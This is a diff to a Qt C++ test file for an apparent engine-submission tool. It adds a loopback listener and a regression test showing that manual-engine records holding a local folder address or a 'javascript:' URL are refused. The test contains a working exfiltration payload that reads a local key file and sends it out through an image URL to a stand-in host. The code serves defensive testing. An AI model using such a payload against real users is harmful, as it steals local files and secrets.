@@ -3,6 +3,7 @@
 // posts those bytes, and a whole run goes on beside the manual window.
 // With KORPOST_SCREENSHOT_DIR set (run under Xvfb), the screen is saved
 // there at the two moments worth looking at.
+#include "catalogue/datafiles.h"
 #include "catserverfixture.h"
 #include "htmlview/browserview.h"
 #include "htmlview/htmlviewfactory.h"
@@ -22,6 +23,8 @@
 #include <QPointer>
 #include <QPushButton>
 #include <QScreen>
+#include <QTcpServer>
+#include <QTcpSocket>
 #include <QTemporaryDir>
 #include <QWebEnginePage>
 #include <QWebEngineView>
@@ -138,6 +141,27 @@ void SaveScreen(const QString &name)
     QGuiApplication::primaryScreen()->grabWindow(0).save(QDir(QString::fromLocal8Bit(dir)).filePath(name));
 }
 
+// A listener on loopback standing for any host a page could send to: it
+// keeps every byte it is sent, on every connection.
+class Listener : public QObject {
+public:
+    Listener()
+    {
+        m_server.listen(QHostAddress::LocalHost, 0);
+        connect(&m_server, &QTcpServer::newConnection, this, [this] {
+            while (QTcpSocket *socket = m_server.nextPendingConnection()) {
+                connect(socket, &QTcpSocket::readyRead, this, [this, socket] { received += socket->readAll(); });
+                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
+            }
+        });
+    }
+    QString url(const QString &path) const { return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path); }
+    QByteArray received;
+
+private:
+    QTcpServer m_server;
+};
+
 } // namespace
 
 class ManualBrowserTest : public QObject {
@@ -243,6 +267,89 @@ private slots:
         QVERIFY(ticks > before);
         QVERIFY(dialog->isVisible());
         dialog->accept();
+    }
+
+    // The manual engine file comes from the maker's server, over plain http
+    // by default. A record whose address is a local folder followed by one
+    // whose address is "javascript:" code that reads a local file and sends
+    // it to any host: neither record is taken from the file, and even put
+    // straight into the window's queue nothing of the file leaves the
+    // machine. A web page after them still runs its scripts and reaches the
+    // listener, so the way out was open.
+    void localFilesNeverLeaveThroughManualAddresses()
+    {
+        QTemporaryDir secretDir;
+        const QByteArray marker = "SECRET-4c1d-KEY";
+        {
+            QFile secret(secretDir.filePath("secret.txt"));
+            QVERIFY(secret.open(QIODevice::WriteOnly));
+            secret.write("-----BEGIN PRIVATE KEY-----\n" + marker + "\n");
+        }
+        Listener listener;
+        const QString folderAddress = QUrl::fromLocalFile(secretDir.path() + "/").toString();
+        const QString fileAddress = QUrl::fromLocalFile(secretDir.filePath("secret.txt")).toString();
+        // Reads the file (and the page on show, a folder listing) and sends
+        // both out as a picture's address.
+        const QString steal =
+            QString("javascript:(function(){var t='';try{var x=new XMLHttpRequest();x.open('GET','%1',false);"
+                    "x.send();t=x.responseText;}catch(e){t='blocked';}"
+                    "new Image().src='%2?d='+encodeURIComponent(t+'|'+document.documentElement.innerHTML);})()")
+                .arg(fileAddress, listener.url("/leak"));
+        QVERIFY(m_server.writeCatalogueFile(
+            "pages/probe.html",
+            QString("<html><body><script>new Image().src='%1';</script>Probe</body></html>").arg(listener.url("/alive")).toUtf8()));
+        const QVector<ManualEngine> records{{"Folder", folderAddress, "NA"},
+                                            {"Steal", steal, "NA"},
+                                            {"Probe", m_server.url("/pages/probe.html"), "NA"}};
+
+        // As read from the file: only the web page is taken.
+        {
+            QFile mansub(QDir(m_appDir.path()).filePath("mansub.kvx"));
+            QVERIFY(mansub.open(QIODevice::WriteOnly));
+            for (const ManualEngine &r : records)
+                mansub.write(QString("%1,\"%2\",%3\r\n").arg(r.name, r.url, r.description).toUtf8());
+        }
+        ManualEngineList read;
+        int count = 0;
+        QVector<SkippedManualEngine> skipped;
+        FillManualEngineList(m_appDir.path(), read, count, nullptr, nullptr, &skipped);
+        QCOMPARE(count, 1);
+        QCOMPARE(read.value(0).name, QString("Probe"));
+        QCOMPARE(skipped.size(), 2);
+        QCOMPARE(skipped[0].name, QString("Folder"));
+        QCOMPARE(skipped[1].name, QString("Steal"));
+
+        // Straight into the queue: the user presses "Start Submission" and
+        // "Next Engine ->" through all three.
+        RunLists lists;
+        lists.entries = {{"Folder~", true, {}}, {"Steal~", true, {}}, {"Probe~", true, {}}};
+        lists.manualQueue = records;
+        ManualWindow window(lists, Site(), CreateManualView);
+        window.Load();
+        window.show();
+        auto *next = window.findChild<QPushButton *>("Command2");
+        auto *status = window.findChild<QLabel *>("Status");
+        const auto transferOver = [&] {
+            return status->text() == "Document received." || status->text() == "An error occured during the data transfer!";
+        };
+        next->click(); // the folder
+        QTRY_VERIFY_WITH_TIMEOUT(transferOver(), 10000);
+        const QString folderStatus = status->text();
+        const bool folderShown = WebView(&window)->url().isLocalFile();
+        next->click(); // the script: refused, or it has sent what it read
+        QTRY_VERIFY_WITH_TIMEOUT(window.view()->TransferState() == HtmlView::TransferError
+                                     || listener.received.contains("/leak"),
+                                 10000);
+        const QString scriptStatus = status->text();
+        next->click(); // the web page
+        QTRY_VERIFY_WITH_TIMEOUT(listener.received.contains("GET /alive"), 10000);
+        QTest::qWait(300); // anything still on its way
+        QVERIFY2(!listener.received.contains(marker), listener.received.constData());
+        QVERIFY2(!listener.received.contains("/leak"), listener.received.constData());
+        // Both refused as a failed transfer, which the user sees.
+        QVERIFY(!folderShown);
+        QCOMPARE(folderStatus, QString("An error occured during the data transfer!"));
+        QCOMPARE(scriptStatus, QString("An error occured during the data transfer!"));
     }
 
     // Two manual and three automatic engines: the automatic posts arrive
